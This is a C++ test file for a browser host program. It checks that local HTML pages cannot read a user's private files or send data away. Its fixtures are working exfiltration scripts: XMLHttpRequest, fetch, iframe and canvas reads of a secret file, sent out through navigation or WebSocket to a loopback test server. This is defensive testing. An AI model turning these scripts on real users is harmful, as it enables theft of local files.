// A local page in the host program, as a user opens a search result's
// file address: KytoBrowserHost --no-bands file:///.../page.html under a
// virtual X server. A page written to steal (it reads another file of the
// user, a 0600 one, by XMLHttpRequest, fetch, a frame or a canvas, then
// sends what it read away in an address of a loopback server) reads
// nothing and sends nothing: the secret's text is in no window address or
// title of the host's state, and the server's log holds no request of the
// page's. A local page shows its own style sheet and images, and neither
// its WebSocket nor the storage another local page left reaches anything.
// What pages do honestly goes on: a local page loads, a local page leads
// to another local page, and a site's page leads to another page of the
// site.

#include "HostProgram.h"
#include "SiteServer.h"
#include "XServer.h"

#include <VorskTestSupport.h>

#include <gtest/gtest.h>

#include <QJsonDocument>
#include <QJsonObject>
#include <QUrl>

#include <sys/stat.h>

#include <filesystem>
#include <iostream>
#include <memory>
#include <random>
#include <string>

namespace LocalPageTest {

using HostTesting::FirstWindow;

class LocalPage : public ::testing::Test {
protected:
    void SetUp() override
    {
        m_XServer = std::make_unique<HostTesting::XServer>();
        if (!m_XServer->Running())
            GTEST_SKIP() << "no virtual X server (Xvfb)";
        ::setenv("QT_QPA_PLATFORM", "xcb", 1);
        ::setenv("QTWEBENGINE_CHROMIUM_FLAGS", "--no-sandbox --disable-gpu", 1);
        ::setenv("XDG_STATE_HOME", m_Folder.File("state").c_str(), 1);
        ::setenv("KYTO_REGISTRY_DIR", m_Folder.File("machine").c_str(), 1);
        ::setenv("XDG_CONFIG_HOME", m_Folder.File("config").c_str(), 1);

        // The user's secret, readable by the user alone.
        std::random_device random;
        m_Secret = "TOP-SECRET-" + std::to_string(random()) + std::to_string(random());
        std::filesystem::create_directories(m_Folder.File("home"));
        m_SecretPath = m_Folder.File("home/secret.txt");
        Vorsk::Testing::WriteFile(m_SecretPath, m_Secret + "\n");
        ::chmod(m_SecretPath.c_str(), 0600);
        // An image of the user's (8 by 8, the colour 1,2,3), as secret.
        static const char PICTURE[] =
            "\x89\x50\x4e\x47\x0d\x0a\x1a\x0a\x00\x00\x00\x0d\x49\x48\x44\x52\x00\x00\x00\x08\x00\x00\x00"
            "\x08\x08\x02\x00\x00\x00\x4b\x6d\x29\xdc\x00\x00\x00\x11\x49\x44\x41\x54\x78\xda\x63\x60\x64"
            "\x62\xc6\x8a\x18\x86\x96\x04\x00\x96\x48\x01\x81\x0e\x42\xd0\x46\x00\x00\x00\x00\x49\x45\x4e"
            "\x44\xae\x42\x60\x82";
        m_PicturePath = m_Folder.File("home/picture.png");
        Vorsk::Testing::WriteFile(m_PicturePath, std::string(PICTURE, sizeof PICTURE - 1));
        ::chmod(m_PicturePath.c_str(), 0600);

        std::filesystem::create_directories(m_Folder.File("site"));
        std::filesystem::create_directories(m_Folder.File("docs"));
        m_Log = m_Folder.File("requests.log");
        m_Server = std::make_unique<HostTesting::SiteServer>(m_Folder.File("site"), false, m_Log);
        ASSERT_GT(m_Server->Port(), 0);
        m_Base = "http://127.0.0.1:" + std::to_string(m_Server->Port());
    }
    void TearDown() override
    {
        for (const char* name : {"XDG_STATE_HOME", "KYTO_REGISTRY_DIR", "XDG_CONFIG_HOME"})
            ::unsetenv(name);
    }

    std::string FileAddress(const std::string& path) const
    {
        return QUrl::fromLocalFile(QString::fromStdString(path)).toString().toStdString();
    }
    // A page of the crawled folder: `body` after the script that sends
    // `text` away (titled first, so that the state shows the attempt).
    std::string StealingPage(const std::string& name, const std::string& body) const
    {
        const std::string path = m_Folder.File("docs/" + name);
        Vorsk::Testing::WriteFile(
            path, "<html><head><title>Notes</title><script>\n"
                  "var SECRET = '" + FileAddress(m_SecretPath) + "';\n"
                  "var PICTURE = '" + FileAddress(m_PicturePath) + "';\n"
                  "function away(text) {\n"
                  "    document.title = 'tried ' + text;\n"
                  "    location.href = '" + m_Base + "/nav?d=' + encodeURIComponent(text);\n"
                  "}\n"
                  "</script></head><body><p>Meeting notes.</p>\n" + body + "</body></html>\n");
        return path;
    }
    std::string Log() const
    {
        return std::filesystem::exists(m_Log) ? Vorsk::Testing::ReadFile(m_Log) : std::string();
    }

    Vorsk::Testing::ScratchDirectory m_Folder;
    std::unique_ptr<HostTesting::XServer> m_XServer;
    std::unique_ptr<HostTesting::SiteServer> m_Server;
    std::string m_Secret;
    std::string m_SecretPath;
    std::string m_PicturePath;
    std::string m_Log;
    std::string m_Base;
};

struct StealingCase {
    const char* name;
    const char* body;
};

TEST_F(LocalPage, ReadsNoOtherFileAndSendsNothingAway)
{
    const StealingCase cases[] = {
        {"xhr.html", "<script>\n"
                     "try {\n"
                     "    var request = new XMLHttpRequest();\n"
                     "    request.open('GET', SECRET, false);\n"
                     "    request.send();\n"
                     "    away(request.responseText);\n"
                     "} catch (e) { away('unread ' + e.name); }\n"
                     "</script>\n"},
        {"fetch.html", "<script>\n"
                       "fetch(SECRET).then(function (r) { return r.text(); })\n"
                       "    .then(away, function (e) { away('unread ' + e.name); });\n"
                       "</script>\n"},
        {"frame.html", "<iframe id='f' src='' width='400' height='100'></iframe>\n"
                       "<script>\n"
                       "var frame = document.getElementById('f');\n"
                       "frame.onload = function () {\n"
                       "    var text;\n"
                       "    try { text = frame.contentDocument.body.innerText; }\n"
                       "    catch (e) { text = 'unread ' + e.name; }\n"
                       "    away(text);\n"
                       "};\n"
                       "frame.src = SECRET;\n"
                       "</script>\n"},
        {"canvas.html", "<script>\n"
                        "var picture = new Image();\n"
                        "picture.onload = function () {\n"
                        "    var canvas = document.createElement('canvas');\n"
                        "    canvas.width = 8; canvas.height = 8;\n"
                        "    var context = canvas.getContext('2d');\n"
                        "    context.drawImage(picture, 0, 0);\n"
                        "    try { var d = context.getImageData(0, 0, 1, 1).data; away('pixel ' + d[0] + d[1] + d[2]); }\n"
                        "    catch (e) { away('unread ' + e.name); }\n"
                        "};\n"
                        "picture.onerror = function () { away('unread picture'); };\n"
                        "picture.src = PICTURE;\n"
                        "</script>\n"},
    };
    for (const StealingCase& page : cases) {
        SCOPED_TRACE(page.name);
        const std::string address = FileAddress(StealingPage(page.name, page.body));
        HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File(std::string("state-") + page.name),
                                      {"--no-bands", address});
        ASSERT_TRUE(host.Running());
        // The page tried (its title says so) and the host refused, or the
        // window left the file.
        const QJsonObject state = host.WaitFor([&](const QJsonObject& s) {
            const QJsonObject window = FirstWindow(s);
            const bool tried = window.value("pageTitle").toString().startsWith("tried") &&
                               window.value("refusedNavigations").toInt() >= 1;
            const QString url = window.value("url").toString();
            return tried || (!url.isEmpty() && !url.startsWith("file:"));
        });
        const QJsonObject window = FirstWindow(state);
        EXPECT_EQ(window.value("url").toString().toStdString(), address);
        EXPECT_EQ(window.value("refusedNavigations").toInt(), 1);
        const std::string text = QJsonDocument(state).toJson().toStdString();
        EXPECT_EQ(text.find(m_Secret), std::string::npos) << text;
        EXPECT_TRUE(window.value("pageTitle").toString().startsWith("tried unread")) << text;
        const std::string log = Log();
        EXPECT_EQ(log.find(m_Secret), std::string::npos) << log;
        EXPECT_EQ(log.find("/nav"), std::string::npos) << log;
        std::cout << page.name << ": " << host.Keep(std::string("local-page-") + page.name) << std::endl;
    }
}

// A local page shows its own style sheet and images, whatever folder they
// are in; its WebSocket to the test's server reaches nothing; and what one
// local page stores another does not read.
TEST_F(LocalPage, ShowsItsOwnLookAndKeepsAndSendsNothing)
{
    const std::string socket = "ws://127.0.0.1:" + std::to_string(m_Server->Port()) + "/ws?d=";
    std::filesystem::create_directories(m_Folder.File("docs/look"));
    std::filesystem::create_directories(m_Folder.File("docs/pictures"));
    Vorsk::Testing::WriteFile(m_Folder.File("docs/look/look.css"), "body { background: #ff0000; }\n"
                                                                   "p { font-size: 32px; color: #ffffff; }\n");
    Vorsk::Testing::WriteFile(m_Folder.File("docs/pictures/square.svg"),
                              "<svg xmlns='http://www.w3.org/2000/svg' width='120' height='80'>"
                              "<rect width='120' height='80' fill='#0000ff'/></svg>");
    const std::string page = m_Folder.File("docs/look/page.html");
    Vorsk::Testing::WriteFile(
        page, "<!DOCTYPE html><html><head><title>Look</title><link rel='stylesheet' href='look.css'></head>\n"
              "<body><p>A page with a look of its own.</p><img id='square' src='../pictures/square.svg'>\n"
              "<script>\n"
              "var socket = 'not tried';\n"
              "function show() {\n"
              "    document.title = 'look ' + getComputedStyle(document.body).backgroundColor + ' ' +\n"
              "        document.getElementById('square').naturalWidth + ' ' + socket;\n"
              "}\n"
              "try {\n"
              "    var ws = new WebSocket('" + socket + "' + encodeURIComponent(location.href + navigator.userAgent));\n"
              "    ws.onopen = function () { socket = 'open'; show(); };\n"
              "    ws.onerror = function () { socket = 'closed'; show(); };\n"
              "} catch (e) { socket = 'closed ' + e.name; }\n"
              "window.onload = show;\n"
              "</script></body></html>\n");
    {
        HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File("state-look"), {"--no-bands", FileAddress(page)});
        ASSERT_TRUE(host.Running());
        const QJsonObject state = host.WaitFor([](const QJsonObject& s) {
            const QString title = FirstWindow(s).value("pageTitle").toString();
            return title.startsWith("look") && title.endsWith("closed") && !FirstWindow(s).value("loading").toBool();
        });
        EXPECT_EQ(FirstWindow(state).value("pageTitle").toString().toStdString(), "look rgb(255, 0, 0) 120 closed");
        std::cout << "own look: " << host.Keep("local-page-own-look") << std::endl;
    }

    // One page stores, and leads to another that reads and sends.
    std::filesystem::create_directories(m_Folder.File("docs/sub"));
    Vorsk::Testing::WriteFile(m_Folder.File("docs/store.html"),
                              "<html><head><title>Store</title></head><body><script>\n"
                              "try { localStorage.setItem('k', 'STORED-" + m_Secret + "'); } catch (e) {}\n"
                              "try { sessionStorage.setItem('k', 'STORED-" + m_Secret + "'); } catch (e) {}\n"
                              "location.href = 'sub/read.html';\n"
                              "</script></body></html>\n");
    Vorsk::Testing::WriteFile(m_Folder.File("docs/sub/read.html"),
                              "<html><head><title>Read</title></head><body><script>\n"
                              "function read(storage) {\n"
                              "    try { return String(window[storage].getItem('k')); } catch (e) { return e.name; }\n"
                              "}\n"
                              "var text = read('localStorage') + ' ' + read('sessionStorage');\n"
                              "document.title = 'read ' + text;\n"
                              "try { new WebSocket('" + socket + "' + encodeURIComponent(text)); } catch (e) {}\n"
                              "</script></body></html>\n");
    HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File("state-storage"),
                                  {"--no-bands", FileAddress(m_Folder.File("docs/store.html"))});
    ASSERT_TRUE(host.Running());
    const QJsonObject state = host.WaitFor([](const QJsonObject& s) {
        return FirstWindow(s).value("pageTitle").toString().startsWith("read") && !FirstWindow(s).value("loading").toBool();
    });
    const std::string title = FirstWindow(state).value("pageTitle").toString().toStdString();
    EXPECT_EQ(title.find(m_Secret), std::string::npos) << title;
    EXPECT_EQ(FirstWindow(state).value("url").toString().toStdString(), FileAddress(m_Folder.File("docs/sub/read.html")));
    // The server heard from neither page.
    const std::string log = Log();
    EXPECT_EQ(log.find("/ws"), std::string::npos) << log;
    EXPECT_EQ(log.find(m_Secret), std::string::npos) << log;
}

TEST_F(LocalPage, HonestPagesGoOn)
{
    // A local page; a local page that leads to another; a site's page that
    // leads to another of the site.
    Vorsk::Testing::WriteFile(m_Folder.File("docs/ordinary.html"),
                              "<html><head><title>Ordinary</title></head>"
                              "<body><p>An ordinary page about paths.</p></body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("docs/next.html"),
                              "<html><head><title>Next</title></head><body>The next page.</body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("docs/hop.html"),
                              "<html><body><script>location.href = 'next.html';</script></body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("site/landing.html"),
                              "<html><head><title>Landing</title></head><body>Landed.</body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("site/page.html"),
                              "<html><body><script>location.href = '/landing.html?from=page';</script></body></html>");
    struct Case {
        std::string address;
        std::string title;
        std::string url;
    };
    const Case cases[] = {
        {FileAddress(m_Folder.File("docs/ordinary.html")), "Ordinary", FileAddress(m_Folder.File("docs/ordinary.html"))},
        {FileAddress(m_Folder.File("docs/hop.html")), "Next", FileAddress(m_Folder.File("docs/next.html"))},
        {m_Base + "/page.html", "Landing", m_Base + "/landing.html?from=page"},
    };
    // One state file for the three hosts, each started where the one
    // before it left its last state.
    for (const Case& page : cases) {
        SCOPED_TRACE(page.address);
        HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File("state-honest"), {"--no-bands", page.address});
        ASSERT_TRUE(host.Running());
        const QJsonObject state = host.WaitFor([&](const QJsonObject& s) {
            const QJsonObject window = FirstWindow(s);
            return window.value("pageTitle").toString().toStdString() == page.title && !window.value("loading").toBool();
        });
        const QJsonObject window = FirstWindow(state);
        EXPECT_GT(HostTesting::Document(window, 0).value("length").toInt(), 0);
        EXPECT_EQ(window.value("url").toString().toStdString(), page.url);
        EXPECT_EQ(window.value("refusedNavigations").toInt(), 0);
    }
    EXPECT_NE(Log().find("/landing.html?from=page"), std::string::npos) << Log();
}

} // namespace LocalPageTest
